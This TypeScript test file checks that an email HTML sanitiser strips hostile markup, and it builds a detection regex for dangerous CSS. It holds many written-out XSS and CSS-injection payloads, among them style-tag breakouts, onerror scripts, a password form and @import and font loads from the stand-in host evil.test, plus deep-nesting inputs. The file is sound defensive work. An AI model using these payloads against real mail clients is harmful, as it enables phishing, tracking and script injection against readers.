// The sanitiser's output read back as a browser reads it: whatever a hostile
// message tries, the page gets only allowed elements, attributes and
// addresses, and no style that fetches, binds or unlocks anything.
import { parse } from 'parse5';
import type { DefaultTreeAdapterMap } from 'parse5';

import { sanitizeEmailHtml, SIMPLIFIED_NOTE } from './sanitizeEmailHtml';

type Node = DefaultTreeAdapterMap['node'];
type Element = DefaultTreeAdapterMap['element'];

const ALLOWED_ELEMENTS = new Set(
  (
    'a abbr acronym address b bdi bdo big blockquote br center cite code dd del dfn div dl dt em font ' +
    'h1 h2 h3 h4 h5 h6 hr i img ins kbd li mark ol p pre q s samp small span strike strong sub sup tt u ' +
    'ul var wbr table caption colgroup col thead tbody tfoot tr td th style'
  ).split(' '),
);
const ALLOWED_ATTRIBUTES = new Set(
  (
    'style class title align valign width height bgcolor border cellpadding cellspacing colspan ' +
    'rowspan dir lang nowrap span start type color face size cite datetime reversed'
  ).split(' '),
);
const LINK_SCHEMES = /^(?:https?|mailto|tel):/i;
const PICTURE_ADDRESS = /^(?:https?:|cid:|data:image\/)/i;
/** Nothing of this may reach a style, whether a sheet or an attribute. */
const FORBIDDEN_CSS =
  /@import|@font-face|user-modify|expression\(|javascript:|behavior|binding|evil\.test/i;

function isElement(node: Node): node is Element {
  return 'tagName' in node;
}

/** What the browser would build from the page's body that breaks the rules. */
function offences(clean: string): string[] {
  const document = parse(`<!DOCTYPE html><html><head></head><body>${clean}</body></html>`);
  const html = document.childNodes.find(isElement)!;
  const [head, body] = html.childNodes.filter(isElement);
  const found: string[] = head.childNodes.map((node) => `in the head: ${node.nodeName}`);
  const visit = (node: Node) => {
    if (!isElement(node)) return;
    if (!ALLOWED_ELEMENTS.has(node.tagName)) found.push(`element ${node.tagName}`);
    for (const { name, value } of node.attrs) {
      const allowed =
        ALLOWED_ATTRIBUTES.has(name) ||
        (node.tagName === 'a' && (name === 'href' || name === 'target')) ||
        (node.tagName === 'img' && (name === 'src' || name === 'alt'));
      if (!allowed) found.push(`attribute ${name} of ${node.tagName}`);
      const address = value.trim();
      if (name === 'href' && /^[a-z][\w+.-]*:/i.test(address) && !LINK_SCHEMES.test(address))
        found.push(`link ${address}`);
      if (name === 'src' && /^[a-z][\w+.-]*:/i.test(address) && !PICTURE_ADDRESS.test(address))
        found.push(`picture ${address}`);
      if (name === 'style' && FORBIDDEN_CSS.test(value)) found.push(`style ${value}`);
    }
    if (node.tagName === 'style') {
      const css = node.childNodes.map((text) => ('value' in text ? text.value : '')).join('');
      if (FORBIDDEN_CSS.test(css)) found.push(`sheet ${css}`);
    }
    const children = node.tagName === 'template' ? [] : node.childNodes;
    children.forEach(visit);
  };
  body.childNodes.forEach(visit);
  return found;
}

const REFRESH = '<meta http-equiv="refresh" content="0;url=http://evil.test/r.html">';
const ESCAPES = [
  ['a meta refresh', REFRESH],
  [
    'a picture with a script',
    '<img src="https://pics.test/a.png" onerror="parent.postMessage(1)">',
  ],
  ['a form', '<form action="http://evil.test/f"><input name="password"><button>Go</button></form>'],
  ['a frame', '<iframe src="http://evil.test/frame"></iframe>'],
  [
    'a picture named as the phone bridge',
    '<img name="ReactNativeWebView" src="https://pics.test/a.png">',
  ],
];

describe('a hostile message read back by a browser', () => {
  it.each([
    ...ESCAPES.map(([what, inside]) => [
      `</style/ before ${what}`,
      `<p>Hi</p><style></style/>${inside}</style>`,
    ]),
    ['</STYLE/ in capitals', `<style>p{}</STYLE/>${REFRESH}</style>`],
    ['</style/ with more after the slash', `<style>p{}</style/x>${REFRESH}</style>`],
    [
      '</style/ inside a CSS string',
      '<style>p{content:"</style/><img src=x onerror=alert(1)>"}</style>',
    ],
    ['</style/ inside a CSS comment', `<style>/*</style/>*/${REFRESH}</style>`],
    ['</title/ in a title', `<title></title/>${REFRESH}</title><p>t</p>`],
    ['</textarea/ in a text area', `<textarea></textarea/>${REFRESH}</textarea><p>t</p>`],
    ['</noscript/ in a noscript', `<noscript></noscript/>${REFRESH}</noscript><p>t</p>`],
    ['a style inside a noscript', `<noscript><style></noscript/>${REFRESH}</style></noscript>`],
    [
      'a link that stays clickable in the editor',
      '<a href="http://invoice.test/i.html" style="-webkit-user-modify:read-only">Open invoice</a>',
    ],
    [
      'user-modify in a sheet, plain and escaped',
      '<style>a{user-modify:read-only}b{-webkit-user-\\6d odify:read-only}</style>',
    ],
    ['an @import behind a comment', '<style>/*@x*/@import url(http://evil.test/a.css);p{}</style>'],
    ['an @import split by a comment', '<style>@im/**/port url(http://evil.test/a.css);</style>'],
    [
      'a font face',
      '<style>@font-face{font-family:x;src:url(http://evil.test/f.woff)}p{font-family:x}</style>',
    ],
    [
      'a clip path in a style attribute',
      '<p style="clip-path:url(http://evil.test/c.svg#a)">t</p>',
    ],
    [
      'outside addresses in properties that fetch',
      '<style>p{cursor:url(http://evil.test/c.cur),auto;mask-image:url(http://evil.test/m.png);' +
        'content:url(http://evil.test/i.png);border-image:url(http://evil.test/b.png) 30}</style>',
    ],
    [
      'a picture set and an escaped url in a background',
      '<p style="background:image-set(\'http://evil.test/a.png\' 1x)">a</p>' +
        '<p style="background:\\75rl(javascript:x)">b</p>',
    ],
    ['a background that is no picture', '<p style="background:url(javascript:alert(1))">t</p>'],
    ['a script expression', '<p style="width:expression(alert(1))">t</p>'],
  ])('%s', (_case, hostile) => {
    expect(offences(sanitizeEmailHtml(hostile))).toEqual([]);
  });

  it('keeps a background picture and the rest of the style', () => {
    const clean = sanitizeEmailHtml(
      '<style>td{background:#fff url("https://pics.test/bg.png") no-repeat;color:#333}</style>' +
        '<div style="background-image:url(cid:part1@mail);padding:4px">t</div>',
    );
    expect(clean).toBe(
      '<style>td{background:#fff url("https://pics.test/bg.png") no-repeat;color:#333}</style>' +
        '<div style="background-image:url(cid:part1@mail);padding:4px">t</div>',
    );
  });

  it('writes a "<" of a kept sheet as an escape, so its text reads the same to the page', () => {
    expect(sanitizeEmailHtml('<style>p::after{content:"a<b"}</style>')).toBe(
      '<style>p::after{content:"a\\3c b"}</style>',
    );
  });

  it('cleans a sheet of 20,000 nested rule blocks without failing, keeping the shallow rules', () => {
    const deep = `${'@media all{'.repeat(20_000)}p{color:red}${'}'.repeat(20_000)}`;
    const clean = sanitizeEmailHtml(
      `<style>@media screen{td{color:blue}}${deep}</style><p>Totals</p>`,
    );
    expect(clean).toContain('@media screen{td{color:blue}}');
    expect(clean).toContain('<p>Totals</p>');
    expect(offences(clean)).toEqual([]);
  });
});

describe('a message too deep or with too many tags to clean in good time', () => {
  const nested = (depth: number, inner: string) =>
    `${'<div>'.repeat(depth)}${inner}${'</div>'.repeat(depth)}`;
  const TEXT =
    'Totals <b>for May</b> &amp; June: 3 &lt; 4<script>alert(1)</script><style>p{}</style>';

  it.each([
    ['100,000 nested elements', nested(100_000, TEXT)],
    [
      '80,000 open elements and 80,000 stray end tags',
      `${'<div>'.repeat(80_000)}${TEXT}${'</b>'.repeat(80_000)}`,
    ],
    ['open elements that stray end tags never close', `${'<div></b>'.repeat(5_000)}${TEXT}`],
    [
      'unclosed cells and items past the tag limit',
      `<table>${'<tr><td>a<td>b'.repeat(40_000)}</table>${TEXT}`,
    ],
    ['more than 2 MB of plain markup', `${'<p>x</p>'.repeat(300_000)}${TEXT}`],
  ])('%s: shown as its text under a line that says so', (_case, html) => {
    const clean = sanitizeEmailHtml(html);
    expect(clean).toContain(SIMPLIFIED_NOTE);
    expect(clean).toContain('Totals for May &amp; June: 3 &lt; 4');
    expect(clean).not.toContain('alert(1)');
    expect(offences(clean)).toEqual([]);
    const document = parse(clean);
    const tags = new Set<string>();
    const collect = (node: Node) => {
      if (!isElement(node)) return;
      tags.add(node.tagName);
      node.childNodes.forEach(collect);
    };
    document.childNodes.forEach(collect);
    expect([...tags].sort()).toEqual(['body', 'div', 'head', 'html', 'p']);
  });

  it.each([
    ['a table inside 100 nested elements', nested(100, '<table><tr><td>cell</td></tr></table>')],
    [
      'unclosed paragraphs and items that the parser closes',
      `${'<p>a<ul><li>b<li>c</ul>'.repeat(2_000)}<p>cell`,
    ],
  ])('%s: cleaned in full', (_case, html) => {
    const clean = sanitizeEmailHtml(html);
    expect(clean).not.toContain(SIMPLIFIED_NOTE);
    expect(clean).toContain('cell');
  });
});
